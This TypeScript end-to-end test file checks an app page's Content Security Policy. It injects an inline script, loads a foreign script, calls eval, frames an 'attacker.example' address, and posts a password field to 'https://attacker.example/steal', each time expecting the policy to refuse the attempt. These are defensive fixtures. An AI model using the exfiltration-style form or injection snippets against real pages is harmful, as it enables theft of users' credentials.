// The app page's defences in the real host against the built UI and the stand-in server: the
// policy the build wrote is sent with the page and its scripts, so injected or foreign script and
// eval are refused while the page, its workers, SQLite's WebAssembly, the bot challenge and the
// embeds work; the privacy video page runs on its own origin, out of reach of the page and the
// bridge, and nothing of the page's own origin can be framed.
import { readFileSync } from 'node:fs';
import path from 'node:path';
import type { Frame, Page } from 'playwright-core';
import { beforeAll, expect, it } from 'vitest';
import { APP_ORIGIN, HELPER_PAGE_ORIGIN } from '../../host-shared/app-origin.ts';
import { CONTENT_SECURITY_POLICY_FILE } from '../../host-shared/content-security-policy.ts';
import { driverPage, signUpAndOpenSpace, useAppServer } from './app-page-driver.ts';
import { describeWithChromium, eventually, UI_BUILD_HOOK_MS } from './host-harness.ts';
import { scaled } from './deadlines.ts';

const VIDEO = 'dQw4w9WgXcQ';

describeWithChromium('the app page\'s content security policy', () => {
  // The log-in goes through the bot challenge's frame, so signing in proves it still works.
  const app = useAppServer('content-policy', { requireBotChallenge: true });
  let page: Page;
  let policy: string;
  let portal: string;

  beforeAll(async () => {
    const { test } = await signUpAndOpenSpace(app);
    page = driverPage(test);
    policy = readFileSync(path.join(app.dist, CONTENT_SECURITY_POLICY_FILE), 'utf8').trim();
    portal = /connect-src 'self' (\S+)/.exec(policy)![1]!;
  }, UI_BUILD_HOOK_MS);

  /** Whether the page's own call through the bridge is answered. */
  const bridgeAnswers = () =>
    page.evaluate(() =>
      (window as unknown as { hostApi: { toMainIpc(request: unknown): Promise<unknown> } }).hostApi.toMainIpc({ key: 'getWindowSize' }).then(
        () => 'answered',
        (error: Error) => error.message,
      ),
    );

  it('is sent with the page and its scripts; the workers and SQLite run under it', async () => {
    const sent = await page.evaluate(async () => {
      const headerOf = async (address: string) => (await fetch(address)).headers.get('content-security-policy');
      const script = document.querySelector<HTMLScriptElement>('script[type="module"][src]')!.src;
      return { page: await headerOf(location.href), script: await headerOf(script), record: (await fetch('/content-security-policy.txt')).status };
    });
    expect(sent).toEqual({ page: policy, script: policy, record: 404 });
    expect(policy).toContain("script-src 'self' 'wasm-unsafe-eval';");
    expect(policy).toContain("object-src 'none'");
    // The space's dashboard came from the local database: the workers started and SQLite compiled.
    expect(await page.locator('[data-main-panel]').innerText()).toContain('Personal space');
  });

  it('refuses an injected inline script, a script from another origin and eval', async () => {
    // The page cannot reach the load scale: the deadline goes in as a figure.
    const outcome = await page.evaluate(async ({ foreignScript, timeout }) => {
      const violations: string[] = [];
      document.addEventListener('securitypolicyviolation', (event) => violations.push(event.effectiveDirective));
      const inline = document.createElement('script');
      inline.textContent = 'window.__injected = "ran"';
      document.head.append(inline);
      const foreign = document.createElement('script');
      foreign.src = foreignScript;
      const loaded = await new Promise<string>((resolve) => {
        foreign.onload = () => resolve('loaded');
        foreign.onerror = () => resolve('refused');
        document.head.append(foreign);
      });
      let evaluated: string;
      try {
        evaluated = String(new Function('return "ran"')());
      } catch (error) {
        evaluated = (error as Error).name;
      }
      // The reports come as events after the refusals; one of each kind ends the wait, and a
      // missing one shows in the answer after the deadline.
      const started = performance.now();
      while (!(violations.includes('script-src-elem') && violations.includes('script-src')) && performance.now() - started < timeout) await new Promise(requestAnimationFrame);
      const scope = window as unknown as Record<string, unknown>;
      return { inline: scope['__injected'] ?? 'refused', foreign: loaded, vendor: typeof scope['turnstile'], evaluated, violations: [...new Set(violations)].sort() };
    }, { foreignScript: `${portal}/turnstile/v0/api.js`, timeout: scaled(10_000) });
    expect(outcome).toEqual({ inline: 'refused', foreign: 'refused', vendor: 'undefined', evaluated: 'EvalError', violations: ['script-src-elem', 'script-src'].sort() });
  });

  it('frames the embed providers and the helper page, and nothing else', async () => {
    const refused = await page.evaluate(async ({ addresses, timeout }) => {
      const violations: string[] = [];
      document.addEventListener('securitypolicyviolation', (event) => violations.push(event.blockedURI));
      // A frame's address is checked as its navigation starts; a frame refused or not ends in a
      // load of its own, and a refusal's report comes on its own.
      let loaded = 0;
      const frames = addresses.map((address) => {
        const frame = document.createElement('iframe');
        frame.addEventListener('load', () => void (loaded += 1), { once: true });
        frame.src = address;
        frame.sandbox.add('allow-scripts');
        document.body.append(frame);
        return frame;
      });
      const started = performance.now();
      while ((loaded < frames.length || violations.length === 0) && performance.now() - started < timeout) await new Promise(requestAnimationFrame);
      for (const frame of frames) frame.remove();
      return violations;
    }, { addresses: ['https://player.vimeo.com/video/42', `https://www.youtube-nocookie.com/embed/${VIDEO}`, `${HELPER_PAGE_ORIGIN}/youtube-proxy.html?v=${VIDEO}`, 'https://attacker.example/frame'], timeout: scaled(15_000) });
    expect(refused.map((address) => new URL(address).origin)).toEqual(['https://attacker.example']);
  });

  it('runs the privacy video page on its own origin, which reaches neither the page nor the bridge', async () => {
    await page.evaluate((address) => {
      const frame = document.createElement('iframe');
      frame.id = 'video-under-test';
      // The frame restrictions of a YouTube embed.
      frame.setAttribute('sandbox', 'allow-scripts allow-same-origin allow-popups');
      frame.src = address;
      document.body.append(frame);
    }, `${HELPER_PAGE_ORIGIN}/youtube-proxy.html?v=${VIDEO}`);
    const frame: Frame = await eventually(() => page.frames().find((each) => each.url().startsWith(HELPER_PAGE_ORIGIN)), 15_000);
    // Its own script ran under the policy and framed the player.
    const player = await eventually(() => frame.locator('#player').getAttribute('src', { timeout: scaled(1000) }), 15_000);
    expect(player.startsWith(`https://www.youtube-nocookie.com/embed/${VIDEO}?`)).toBe(true);
    expect(new URL(player).searchParams.get('origin')).toBe(HELPER_PAGE_ORIGIN);
    const reach = await frame.evaluate(() => {
      const attempt = (probe: () => unknown) => {
        try {
          return typeof probe();
        } catch (error) {
          return (error as Error).name;
        }
      };
      const top = window.top as unknown as Record<string, unknown> & { document: unknown };
      return { page: attempt(() => top.document), api: attempt(() => top['hostApi']), driver: attempt(() => top['__playwright__binding__controller__']) };
    });
    expect(reach).toEqual({ page: 'SecurityError', api: 'SecurityError', driver: 'SecurityError' });
    // Nothing of the UI is served on the helper origin.
    expect((await frame.evaluate(() => fetch('/index.html').then((answer) => answer.status))).valueOf()).toBe(404);
    expect(await bridgeAnswers()).toBe('answered');
    await page.evaluate(() => document.getElementById('video-under-test')!.remove());
  });

  it('frames nothing of the page\'s own origin', async () => {
    const refused = await page.evaluate(async ({ address, timeout }) => {
      const violations: string[] = [];
      document.addEventListener('securitypolicyviolation', (event) => violations.push(`${event.effectiveDirective} ${event.blockedURI}`));
      const frame = document.createElement('iframe');
      let loaded = false;
      frame.addEventListener('load', () => void (loaded = true), { once: true });
      frame.setAttribute('sandbox', 'allow-scripts allow-same-origin');
      frame.src = address;
      document.body.append(frame);
      // The refused frame still ends in a load of its own; the refusal's report comes on its own.
      const started = performance.now();
      while (!(loaded && violations.length > 0) && performance.now() - started < timeout) await new Promise(requestAnimationFrame);
      frame.remove();
      return violations;
    }, { address: `${APP_ORIGIN}/youtube-proxy.html?v=${VIDEO}`, timeout: scaled(15_000) });
    expect(refused).toEqual([`frame-src ${APP_ORIGIN}/youtube-proxy.html?v=${VIDEO}`]);
    expect(await bridgeAnswers()).toBe('answered');
  });

  // Last: a submission the policy let through would take the page away.
  it('submits no form to any address', async () => {
    expect(policy).toContain("form-action 'none'");
    const before = page.url();
    const refused = await page.evaluate(async (timeout) => {
      const violations: string[] = [];
      document.addEventListener('securitypolicyviolation', (event) => violations.push(`${event.effectiveDirective} ${event.blockedURI}`));
      const form = document.createElement('form');
      form.action = 'https://attacker.example/steal';
      form.method = 'post';
      const field = document.createElement('input');
      field.name = 'password';
      field.value = 'secret';
      form.append(field);
      document.body.append(form);
      form.submit();
      const started = performance.now();
      while (violations.length === 0 && performance.now() - started < timeout) await new Promise(requestAnimationFrame);
      form.remove();
      return violations;
    }, scaled(10_000));
    expect(refused).toEqual(['form-action https://attacker.example/steal']);
    expect(page.url()).toBe(before);
    expect(await bridgeAnswers()).toBe('answered');
  });
});
